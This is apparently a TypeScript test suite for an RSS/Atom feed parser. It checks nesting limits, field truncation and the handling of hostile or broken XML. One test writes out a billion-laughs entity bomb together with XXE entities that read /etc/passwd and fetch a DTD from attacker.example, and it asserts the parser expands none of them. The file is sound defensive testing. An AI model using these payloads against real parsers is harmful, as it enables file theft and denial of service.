import { ATOM, RSS_2, RSS_2_ITEMS, rss2 } from './__fixtures__/feeds';
import { failureText, items } from './__fixtures__/readings';
import { MAX_DEPTH, MAX_FIELD_LENGTH } from './limits';
import { readFeed } from './readFeed';

describe('readFeed', () => {
  describe('markup nested deeper than the limit', () => {
    const tooDeep = MAX_DEPTH + 1;
    const good = (n: number) => `<item><title>Item ${n}</title></item>`;
    const deepItem = (description: string) => `<item>
      <title>Deep</title><link>https://a.example/deep</link>
      <description>${description}</description>
      <pubDate>Tue, 15 Jun 2021 10:00:00 +0000</pubDate>
    </item>`;
    const DEEP_ITEM = {
      title: 'Deep',
      link: 'https://a.example/deep',
      text: 'Kept',
      date: new Date('2021-06-15T10:00:00Z'),
    };

    it.each([
      ['escaped markup', `Kept ${'&lt;span&gt;'.repeat(tooDeep)}Lost`],
      ['double-escaped markup', `Kept ${'&amp;lt;span&amp;gt;'.repeat(tooDeep)}Lost`],
      ['markup in CDATA', `<![CDATA[Kept ${'<span>'.repeat(tooDeep)}Lost]]>`],
      ['markup not escaped', `Kept <p>${'<span>'.repeat(tooDeep)}Lost</p> Lost too`],
      ['raw line breaks not escaped, nesting as XML', `Kept${'<br>'.repeat(tooDeep)}Lost`],
    ])(
      'keeps the item with %s, its text cut where the nesting passes it, and the items after it',
      (_case, description) => {
        const between = readFeed(rss2(good(1) + deepItem(description) + good(2)));
        expect(between).toEqual({
          kind: 'rss',
          items: [{ title: 'Item 1' }, DEEP_ITEM, { title: 'Item 2' }],
        });
        const first = readFeed(rss2(deepItem(description) + good(1)));
        expect(first).toEqual({ kind: 'rss', items: [DEEP_ITEM, { title: 'Item 1' }] });
      },
    );

    it.each([
      [
        'between items, closed by an outer end tag',
        `${good(1)}<deep>${'<x>'.repeat(tooDeep)}</deep>${good(2)}`,
      ],
      [
        'between items, each element closed',
        `${good(1)}${'<x>'.repeat(tooDeep)}${'</x>'.repeat(tooDeep)}${good(2)}`,
      ],
      [
        "of elements named like the feed's",
        `${good(1)}<x>${'<item><title>Inner</title>'.repeat(tooDeep)}</x>${good(2)}`,
      ],
    ])('passes over nesting %s', (_case, channelContent) => {
      expect(readFeed(rss2(channelContent))).toEqual({
        kind: 'rss',
        items: [{ title: 'Item 1' }, { title: 'Item 2' }],
      });
    });

    it('reads the fields after deep nesting inside an item', () => {
      const deep = `<extra>${'<x>'.repeat(tooDeep)}</extra>`;
      const reading = readFeed(
        rss2(`<item><title>A</title>${deep}<link>https://a.example/1</link></item>${good(2)}`),
      );
      expect(items(reading)).toEqual([
        { title: 'A', link: 'https://a.example/1' },
        { title: 'Item 2' },
      ]);
    });
  });

  describe('against hostile or broken documents', () => {
    it('expands no entity of a DOCTYPE, internal or external', () => {
      const lol = (n: number) => `<!ENTITY lol${n} "${`&lol${n - 1};`.repeat(10)}">`;
      const doctype = `<!DOCTYPE rss [
        <!ENTITY lol0 "lol">
        ${Array.from({ length: 9 }, (_, i) => lol(i + 1)).join('\n')}
        <!ENTITY xxe SYSTEM "file:///etc/passwd">
        <!ENTITY remote SYSTEM "http://attacker.example/x.dtd">
      ]>`;
      const text = rss2(
        '<item><title>&lol9;</title><link>&xxe;</link><description>&remote; &amp; more</description></item>',
      ).replace('<rss', `${doctype}\n<rss`);
      expect(items(readFeed(text))).toEqual([
        { title: '&lol9;', link: '&xxe;', text: '&remote; & more' },
      ]);
    });

    it('counts nesting far deeper than the limit instead of recursing, and reads on', () => {
      const deep = '<a>'.repeat(100_000);
      const reading = readFeed(
        rss2(
          `<item><title>A</title><description>${deep}</description></item>` +
            `<item><title>B</title></item>`,
        ),
      );
      expect(reading).toEqual({ kind: 'rss', items: [{ title: 'A', text: '' }, { title: 'B' }] });
    });

    it('keeps at most a bounded part of huge texts and attributes', () => {
      const huge = 'x'.repeat(3 * 1024 * 1024);
      const [item] = items(
        readFeed(rss2(`<item><title>${huge}</title><media:content url="${huge}"/></item>`)),
      );
      expect(item!.title).toHaveLength(1 << 20);
      expect(item!.imageUrl).toHaveLength(1 << 20);
    });

    it('keeps the start of a text cut between the halves of a character, and nothing after it', () => {
      const start = 'x'.repeat(MAX_FIELD_LENGTH - 1);
      const [item] = items(readFeed(rss2(`<item><title>${start}😀&amp;after</title></item>`)));
      expect(item!.title).toBe(start);
    });

    it('fails the RSS reading of a truncated document', () => {
      const reading = readFeed(RSS_2.slice(0, RSS_2.indexOf('</item>') + 7));
      expect(failureText(reading)).toBe('FeedError: feed not found');
      expect(String(reading.rssFailure)).toMatch(/ends inside <rss>/);
    });

    it('reads no further than the end of the root element', () => {
      const appended = `${RSS_2}<script>track()</script><rss><channel><item/></channel></rss><a>`;
      expect(items(readFeed(appended))).toEqual(RSS_2_ITEMS);
    });

    it('fails the Atom reading of a truncated Atom document with its own reason', () => {
      const reading = readFeed(ATOM.slice(0, ATOM.indexOf('</entry>')));
      expect(failureText(reading)).toMatch(/ends inside <feed>/);
    });
  });
});
